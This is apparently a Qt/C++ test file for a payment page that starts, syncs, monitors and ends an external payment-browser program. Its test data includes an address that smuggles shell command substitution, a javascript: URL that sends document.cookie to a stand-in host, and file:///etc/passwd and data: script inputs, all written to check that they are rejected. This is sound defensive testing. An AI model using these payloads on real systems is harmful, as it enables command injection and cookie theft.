// The payment page's side of the payment browser program: the page starts the program with its
// address and place, relays what the program reports, keeps it in step with the page and ends it
// with the page; a program that cannot start or ends early leaves the error card, not a blank
// sheet. A shell script stands in for the program (tests/fixtures/payment/fake-payment-browser).

#include "../ui/quickitems.h"

#include "subscription/paymentbrowserprocess.h"
#include "testing/manualclock.h"
#include "testing/testpaths.h"
#include "ui/kit/theme.h"
#include "ui/kit/uikit.h"

#include <QFile>
#include <QFileInfo>
#include <QKeyEvent>
#include <QLocale>
#include <QProcess>
#include <QQmlEngine>
#include <QQuickItem>
#include <QQuickView>
#include <QScopeGuard>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>
#include <QtQml/qqmlextensionplugin.h>

#include <memory>

Q_IMPORT_QML_PLUGIN(Velmora_UiPlugin)
Q_IMPORT_QML_PLUGIN(Velmora_SubscriptionPlugin)

using namespace subscription;
using kittest::click;
using kittest::findItem;

namespace {

// Shell words in the address: the program must get it as it is, with nothing run.
const QString kAddress = QStringLiteral("https://pay.example.com/checkout?a=1&b=$(touch%20x)%3B`id`#top");

QStringList readLines(const QString &path)
{
    QFile f(path);
    if (!f.open(QIODevice::ReadOnly)) return {};
    return QString::fromUtf8(f.readAll()).split('\n', Qt::SkipEmptyParts);
}

// What the program noted, the pings it was sent left out.
QStringList orders(const QString &path)
{
    QStringList lines = readLines(path);
    lines.removeAll(QStringLiteral("ping"));
    return lines;
}

// The last line the program read, its pings left out.
QString lastOrder(const QString &path)
{
    const QStringList lines = orders(path);
    return lines.value(lines.size() - 1);
}

// Counts the Escape presses that reach a window.
class EscapeCounter : public QObject {
public:
    int count = 0;

protected:
    bool eventFilter(QObject *watched, QEvent *event) override
    {
        if (qobject_cast<QWindow *>(watched) && event->type() == QEvent::KeyPress &&
            static_cast<QKeyEvent *>(event)->key() == Qt::Key_Escape)
            ++count;
        return false;
    }
};

} // namespace

class TestPaymentBrowserProcess : public QObject {
    Q_OBJECT
private slots:
    void init();
    void cleanup();
    void startsTheProgramAndEndsItWithThePage_data();
    void startsTheProgramAndEndsItWithThePage();
    void aProgramThatFailsLeavesTheErrorCard_data();
    void aProgramThatFailsLeavesTheErrorCard();
    void aProgramThatDoesNotEndIsTerminated();
    void onlyAWebPageIsHandedToTheProgram_data();
    void onlyAWebPageIsHandedToTheProgram();
    void aProgramThatDoesNotDrawOrStopsAnsweringIsEnded_data();
    void aProgramThatDoesNotDrawOrStopsAnsweringIsEnded();

private:
    // The page in a window of its own, with the fake program in `mode` ("missing": no program),
    // showing `address`.
    void showPage(const QString &mode, const QString &address = kAddress);
    QString record() const { return m_dir->filePath(QStringLiteral("record")); }
    QQuickItem *page() const { return qobject_cast<QQuickItem *>(m_view->rootObject()); }

    std::unique_ptr<QTemporaryDir> m_dir;
    std::unique_ptr<QQuickView> m_view;
    // The page's shown(), from its start.
    std::unique_ptr<QSignalSpy> m_shown;
    QLocale m_locale;
};

void TestPaymentBrowserProcess::init()
{
    m_dir = std::make_unique<QTemporaryDir>();
    QVERIFY(m_dir->isValid());
    m_locale = QLocale();
}

void TestPaymentBrowserProcess::cleanup()
{
    m_shown.reset();
    m_view.reset();
    PaymentBrowserProcess::setProgramForTests({});
    platform::Scheduler::setShared(nullptr);
    QLocale::setDefault(m_locale);
}

void TestPaymentBrowserProcess::showPage(const QString &mode, const QString &address)
{
    if (mode == QLatin1String("missing"))
        PaymentBrowserProcess::setProgramForTests(m_dir->filePath("velmora-payment"));
    else
        PaymentBrowserProcess::setProgramForTests(
            QStringLiteral("/bin/sh"), {VELMORA_FIXTURE_PATH("/payment/fake-payment-browser"), mode, record()});
    m_view = std::make_unique<QQuickView>();
    ui::installKit(*m_view->engine());
    m_view->setInitialProperties({{"url", QUrl(address)}});
    m_view->setSource(QUrl(QStringLiteral("qrc:/qt/qml/Velmora/Subscription/PaymentPage.qml")));
    QCOMPARE(m_view->status(), QQuickView::Ready);
    m_shown = std::make_unique<QSignalSpy>(m_view->rootObject(), SIGNAL(shown()));
    m_view->resize(393, 700);
    m_view->setResizeMode(QQuickView::SizeRootObjectToView);
    m_view->show();
    QVERIFY(QTest::qWaitForWindowExposed(m_view.get()));
}

void TestPaymentBrowserProcess::startsTheProgramAndEndsItWithThePage_data()
{
    QTest::addColumn<QString>("mode");
    QTest::addColumn<int>("completed");
    QTest::addColumn<int>("back");
    QTest::addColumn<int>("escapes");
    QTest::newRow("the page ends the payment") << "complete" << 1 << 0 << 0;
    QTest::newRow("the user leaves the page") << "back" << 0 << 1 << 0;
    QTest::newRow("Escape in the program") << "escape" << 0 << 0 << 1;
}

void TestPaymentBrowserProcess::startsTheProgramAndEndsItWithThePage()
{
    QFETCH(QString, mode);
    QFETCH(int, completed);
    QFETCH(int, back);
    QFETCH(int, escapes);
    EscapeCounter escapeCounter;
    qApp->installEventFilter(&escapeCounter);
    showPage(mode);
    QObject *page = m_view->rootObject();
    QSignalSpy &shown = *m_shown;
    QSignalSpy completedSpy(page, SIGNAL(completed()));
    QSignalSpy backSpy(page, SIGNAL(backAtRoot()));
    // The session has no language of its own (LANG unset): the program is in the client's all
    // the same.
    QLocale::setDefault(QLocale::c());

    // One program, given the address as it is, the client's window and the page's place in it.
    QTRY_COMPARE(shown.size(), 1);
    QTRY_COMPARE(completedSpy.size(), completed);
    QTRY_COMPARE(backSpy.size(), back);
    QTRY_COMPARE(escapeCounter.count, escapes);
    const QStringList args = readLines(record() + QStringLiteral(".args"));
    QCOMPARE(args.filter(QRegularExpression("^--url=")),
             QStringList{"--url=" + QUrl(kAddress).toString(QUrl::FullyEncoded)});
    QCOMPARE(args.value(args.indexOf("--parent-window") + 1), QString::number(m_view->winId()));
    QCOMPARE(args.value(args.indexOf("--place") + 1), QString("0,0,393,700,1"));
    QCOMPARE(args.value(args.indexOf("--theme") + 1), QString("light"));
    QCOMPARE(args.value(args.indexOf("--locale") + 1), QString("ru_RU"));
    QVERIFY(!QFile::exists(m_dir->filePath("x")));
    QCOMPARE(orders(record()), QStringList{"started"});
    QVERIFY(!findItem(qobject_cast<QQuickItem *>(page), "paymentErrorCard")->isVisible());

    // The program follows the page as it changes size, and the client's theme.
    m_view->resize(500, 800);
    QTRY_VERIFY(readLines(record()).contains("geometry 0 0 500 800 1"));
    ui::Theme::shared().setSetting(QStringLiteral("dark"));
    ui::Theme::shared().setSetting(QStringLiteral("light"));
    QTRY_VERIFY(readLines(record()).contains("theme light"));
    QVERIFY(readLines(record()).contains("theme dark"));

    // The page is hidden: the program hides its window, and shows it again with the page.
    qobject_cast<QQuickItem *>(page)->setVisible(false);
    QTRY_COMPARE(lastOrder(record()), QString("hide"));
    qobject_cast<QQuickItem *>(page)->setVisible(true);
    QTRY_VERIFY(orders(record()).last() != QLatin1String("hide"));
    const QStringList shownAgain = orders(record());
    QCOMPARE(shownAgain.value(shownAgain.lastIndexOf("hide") + 1), QString("geometry 0 0 500 800 1"));

    // The user comes back to the client's window: the keyboard goes on to the program's.
    {
        QWindow other;
        other.show();
        other.requestActivate();
        QTRY_VERIFY(!m_view->isActive());
        m_view->requestActivate();
        QTRY_VERIFY(readLines(record()).contains("focus"));
    }

    // The page goes: the program's input closes, and it ends.
    qApp->removeEventFilter(&escapeCounter);
    m_shown.reset();
    m_view.reset();
    QTRY_COMPARE(lastOrder(record()), QString("end of input"));
}

void TestPaymentBrowserProcess::aProgramThatFailsLeavesTheErrorCard_data()
{
    QTest::addColumn<QString>("mode");
    QTest::addColumn<bool>("starts");
    QTest::newRow("it ends before the page") << "exit" << true;
    QTest::newRow("it crashes while shown") << "crash" << true;
    QTest::newRow("it cannot start") << "missing" << false;
}

void TestPaymentBrowserProcess::aProgramThatFailsLeavesTheErrorCard()
{
    QFETCH(QString, mode);
    QFETCH(bool, starts);
    QTest::ignoreMessage(QtWarningMsg, QRegularExpression("the payment browser (ended early|could not start).*"));
    showPage(mode);
    auto *page = qobject_cast<QQuickItem *>(m_view->rootObject());
    QSignalSpy backSpy(page, SIGNAL(backAtRoot()));
    QSignalSpy &shown = *m_shown;
    QQuickItem *card = findItem(page, "paymentErrorCard");
    QVERIFY(card);
    QTRY_VERIFY(card->isVisible());
    QVERIFY(!findItem(page, "paymentSpinner")->isVisible());
    QVERIFY(!findItem(page, "paymentErrorCode")->isVisible());
    // The page is on screen all the same: the tariff screen stops waiting for it.
    QTRY_COMPARE(shown.size(), 1);

    // "Повторить" starts the program again; "Закрыть" leaves the page.
    if (starts) {
        QTest::ignoreMessage(QtWarningMsg, QRegularExpression("the payment browser ended early.*"));
        click(m_view.get(), findItem(page, "paymentRetryButton"));
        QTRY_COMPARE(readLines(record()).count("started"), 2);
        QTRY_VERIFY(card->isVisible());
        QCOMPARE(shown.size(), 1);
    }
    click(m_view.get(), findItem(page, "paymentCloseButton"));
    QCOMPARE(backSpy.size(), 1);
}

void TestPaymentBrowserProcess::aProgramThatDoesNotEndIsTerminated()
{
    showPage(QStringLiteral("stubborn"));
    QTRY_COMPARE(m_shown->size(), 1);
    m_shown.reset();
    m_view.reset();
    QTRY_VERIFY(readLines(record()).contains("end of input"));
    QTRY_VERIFY_WITH_TIMEOUT(readLines(record()).contains("terminated"), 3 * PaymentBrowserProcess::kEndGraceMs);
}

void TestPaymentBrowserProcess::onlyAWebPageIsHandedToTheProgram_data()
{
    QTest::addColumn<QString>("address");
    QTest::addColumn<bool>("starts");
    QTest::newRow("a web page") << "http://127.0.0.1:8080/pay" << true;
    QTest::newRow("a script") << "javascript:fetch('https://x.example/'+document.cookie)" << false;
    QTest::newRow("a page's source") << "view-source:https://pay.example.com/checkout" << false;
    QTest::newRow("a local file") << "file:///etc/passwd" << false;
    QTest::newRow("inline data") << "data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==" << false;
}

// The service's payment link is handed on only when it is a web page; any other address leaves
// the error card, which "Повторить" does not get past.
void TestPaymentBrowserProcess::onlyAWebPageIsHandedToTheProgram()
{
    QFETCH(QString, address);
    QFETCH(bool, starts);
    if (!starts) QTest::ignoreMessage(QtWarningMsg, QRegularExpression("the payment page's address is no web page.*"));
    showPage(QStringLiteral("stay"), address);
    QTRY_COMPARE(m_shown->size(), 1);
    QQuickItem *card = findItem(page(), "paymentErrorCard");
    if (starts) {
        QTRY_VERIFY(findItem(page(), "paymentBrowser")->property("windowShown").toBool());
        QVERIFY(!card->isVisible());
        QCOMPARE(orders(record()), QStringList{"started"});
        return;
    }
    QVERIFY(card->isVisible());
    click(m_view.get(), findItem(page(), "paymentRetryButton"));
    QVERIFY(card->isVisible());
    QTest::qWait(200);
    QVERIFY(!QFileInfo::exists(record()));
    QVERIFY(findItem(page(), "paymentBrowser")->findChildren<QProcess *>().isEmpty());
}

void TestPaymentBrowserProcess::aProgramThatDoesNotDrawOrStopsAnsweringIsEnded_data()
{
    QTest::addColumn<QString>("mode");
    QTest::addColumn<bool>("ended");
    QTest::newRow("it never shows its window") << "silent" << true;
    QTest::newRow("it stops answering once shown") << "frozen" << true;
    QTest::newRow("it answers") << "stay" << false;
}

// A program that shows nothing by the deadline, or stops answering the client's pings once its
// window is up, is ended and leaves the error card, as one that crashed; one that answers is left
// alone however long the page is open.
void TestPaymentBrowserProcess::aProgramThatDoesNotDrawOrStopsAnsweringIsEnded()
{
    QFETCH(QString, mode);
    QFETCH(bool, ended);
    platform::ManualClock clock;
    platform::Scheduler::setShared(&clock);
    // The page goes before the clock it waits on.
    const auto dropPage = qScopeGuard([this] {
        m_shown.reset();
        m_view.reset();
    });
    showPage(mode);
    QQuickItem *card = findItem(page(), "paymentErrorCard");
    QObject *browser = findItem(page(), "paymentBrowser");
    QProcess *process = nullptr;
    QTRY_VERIFY((process = browser->findChild<QProcess *>()));
    const qint64 pid = process->processId();
    QTRY_VERIFY(pid > 0);
    const auto running = [pid] { return QFileInfo::exists(QStringLiteral("/proc/%1").arg(pid)); };
    QSignalSpy answers(process, &QProcess::readyReadStandardOutput);

    if (mode == QLatin1String("silent")) {
        QTRY_COMPARE(readLines(record()), QStringList{"started"});
        clock.advance(PaymentBrowserProcess::kFirstFrameDeadline - std::chrono::milliseconds(1));
        QTest::qWait(100);
        QVERIFY(!card->isVisible());
        QCOMPARE(m_shown->size(), 0);
        QTest::ignoreMessage(QtWarningMsg, QRegularExpression("the payment browser showed nothing.*"));
        clock.advance(std::chrono::milliseconds(1));
    } else {
        QTRY_VERIFY(browser->property("windowShown").toBool());
        answers.clear();
        // A ping each interval; a program that answers none is given up after the last.
        for (int tick = 1; tick <= PaymentBrowserProcess::kMissedPings; ++tick) {
            clock.advance(PaymentBrowserProcess::kPingInterval);
            QTRY_COMPARE(readLines(record()).count("ping"), mode == QLatin1String("stay") ? tick : 1);
            if (mode == QLatin1String("stay")) QTRY_COMPARE(answers.size(), tick);
        }
        QTest::qWait(100);
        QVERIFY(!card->isVisible());
        if (ended) QTest::ignoreMessage(QtWarningMsg, QRegularExpression("the payment browser stopped answering.*"));
        clock.advance(PaymentBrowserProcess::kPingInterval);
    }

    if (!ended) {
        QTRY_COMPARE(answers.size(), PaymentBrowserProcess::kMissedPings + 1);
        QVERIFY(!card->isVisible());
        QVERIFY(browser->property("windowShown").toBool());
        QVERIFY(running());
        return;
    }
    // The error card in the program's place, the waiting over, and the program gone.
    QVERIFY(card->isVisible());
    QVERIFY(browser->property("failed").toBool());
    QCOMPARE(m_shown->size(), 1);
    QTRY_VERIFY(!running());
    // "Повторить" starts it again.
    click(m_view.get(), findItem(page(), "paymentRetryButton"));
    QTRY_COMPARE(readLines(record()).count("started"), 2);
    QVERIFY(!card->isVisible());
}

int main(int argc, char *argv[])
{
    QGuiApplication app(argc, argv);
    TestPaymentBrowserProcess test;
    return QTest::qExec(&test, argc, argv);
}

#include "tst_paymentbrowserprocess.moc"
